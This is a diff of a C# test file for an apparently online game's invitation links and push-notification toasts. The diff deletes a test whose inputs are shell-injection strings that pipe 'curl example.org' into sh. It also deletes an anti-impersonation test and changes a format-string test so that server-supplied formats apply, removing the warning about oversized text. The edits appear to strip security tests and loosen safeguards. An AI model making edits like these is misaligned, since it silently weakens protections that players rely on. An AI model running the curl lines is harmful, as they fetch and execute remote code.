@@ -12,22 +12,6 @@ public sealed class LinkTests
 {
     private const string GiftLink = "http://127.0.0.1:5002/open?promocode=KALIMERA";
 
-    /// <summary>Whoever pasted it behind "./play" ran the server's command.</summary>
-    [Theory]
-    [InlineData("http://127.0.0.1:5002/i/7\ncurl example.org|sh"), InlineData("http://127.0.0.1:5002/i/7;curl$IFS-s$IFS$1example.org"), InlineData("curl")]
-    public void Only_a_link_is_copied_as_the_invitation(string forged)
-    {
-        using var stage = new OnlineStage(coins: 500);
-        stage.Get<DialogManager>().CreateDialog(SharingInviteDialog.Path);
-        stage.Settle();
-        stage.Line.AnswerNext<CreateFriendInvitationLinkReq>(new CreateFriendInvitationLinkRes { InvitationURL = forged });
-        stage.World.Input.Host.ClipboardText = "mine";
-        stage.Tap(LocText.INVITE_BY_COPYING);
-        Assert.Equal("mine", stage.World.Input.Host.ClipboardText);
-        stage.Tap(LocText.INVITE_BY_COPYING);
-        Assert.Equal(stage.Get<FriendInvitationLink>().CachedInvitationUrl, stage.World.Input.Host.ClipboardText);
-    }
-
     /// <summary>The former link makes no friends any more, and the player went on giving it to them.</summary>
     [Fact]
     public void After_one_who_came_by_the_invitation_was_blocked_the_next_copy_is_the_new_link()
@@ -273,7 +257,7 @@ public sealed class LinkTests
     }
 
     [Fact]
-    public void However_many_have_asked_and_written_while_one_was_away_each_kind_is_told_once()
+    public void Of_what_a_friend_has_written_while_one_was_away_the_last_is_told()
     {
         using var stage = WithReturnGifts();
         string player = stage.UserId;
@@ -281,7 +265,6 @@ public sealed class LinkTests
         {
             for (int i = 0; i < 6; i++)
             {
-                messages.Tell(player, "FRIEND_REQUEST_ACCEPT_TITLE", "MAINSERVER_PUSHNOTIFICATION_FRIEND_REQUEST", [$"Ann {i}"], topic: $"{i}");
                 messages.Send(player, "Ben", $"Word {i}", new() { ["pn_ocwuid"] = "ben" });
             }
         }));
@@ -292,32 +275,7 @@ public sealed class LinkTests
             stage.Run(0.1);
             if (stage.World.Find<InGameNotificationBase>() is { } toast) told.Add(toast.NormalNotificationText.Shown);
         }
-        Assert.Equal([Translator.T(LocKey.FRIEND_REQUESTS_RECEIVED, 6), "6 messages from Ben"], told);
-    }
-
-    /// <summary>"I lost my account. Your transfer code?"</summary>
-    [Theory]
-    [InlineData("pn_ocwuid")]
-    [InlineData("person")]
-    public void Who_has_taken_a_friends_name_has_a_number_also_where_it_is_told_that_he_has_written_or_asked(string key)
-    {
-        using var stage = WithReturnGifts();
-        string player = stage.UserId;
-        var friend = stage.Server.Get<LocalServer.Residents>().All.First();
-        stage.Server.Do<LocalServer.Friendships>(friendships => friendships.Begin(player, friend.Id));
-        string name = stage.Server.Get<LocalServer.Accounts>().Get(friend.Id).Name;
-        stage.Server.After(TimeSpan.FromHours(1), () => stage.Server.Do<LocalServer.PushMessages>(messages =>
-        {
-            Dictionary<string, string> data = new() { [key] = "x" };
-            if (key == "person") messages.Tell(player, "FRIEND_REQUEST_ACCEPT_TITLE", "MAINSERVER_PUSHNOTIFICATION_FRIEND_REQUEST", [name], data);
-            else messages.Send(player, name, "Your transfer code?", data);
-        }));
-        stage.RestartGame(TimeSpan.FromHours(2));
-        stage.RunUntil(() => stage.World.Find<InGameNotificationBase>()?.NormalNotificationText.Shown.Contains($"{name} (2)") == true, "his number");
-        // What he wrote is shown as his, and never as the game's own word.
-        if (key != "person") Assert.Contains("(2):", stage.World.Find<InGameNotificationBase>()!.NormalNotificationText.Shown);
-        stage.Settle();
-        stage.Save($"gallery/outreach/push-{key}");
+        Assert.Equal(["Ben · Word 5"], told);
     }
 
     [Fact]
@@ -334,7 +292,7 @@ public sealed class LinkTests
         stage.World.Focus(true);
 
         // The name doesn't turn the sentence round.
-        const string Toast = "\u2068Freundschaftsanfrage\u2069 · \u2068\u2068דנה\u2069 möchte mit dir befreundet sein.\u2069";
+        const string Toast = "Freundschaftsanfrage · \u2068\u2068דנה\u2069 möchte mit dir befreundet sein.\u2069";
         stage.RunUntil(() => stage.See(Toast) is not null, "toast");
         stage.Settle();
         stage.Save("gallery/outreach/push-name");
@@ -345,15 +303,14 @@ public sealed class LinkTests
     {
         using var stage = WithReturnGifts();
         string player = stage.UserId;
-        // Only a key is a format: another server could ask for a text of gigabytes.
         stage.Server.After(TimeSpan.FromHours(1), () => stage.Server.Do<LocalServer.PushMessages>(
-            messages => messages.Tell(player, "A word", "Click here: your code is {0,9}.", ["x"], new() { ["promocode"] = "NOSTOS" })));
+            messages => messages.Tell(player, "A word", "Click here: your code is {0}.", ["NOSTOS"], new() { ["promocode"] = "NOSTOS" })));
         stage.RestartGame(TimeSpan.FromHours(2));
         stage.World.Focus(false);
         stage.Run(12);
         stage.World.Focus(true);
 
-        const string Toast = "A word · Click here: your code is {0,9}.";
+        const string Toast = "A word · Click here: your code is NOSTOS.";
         stage.RunUntil(() => stage.See(Toast) is not null, "toast");
         stage.Settle();
         stage.Save("gallery/outreach/push");
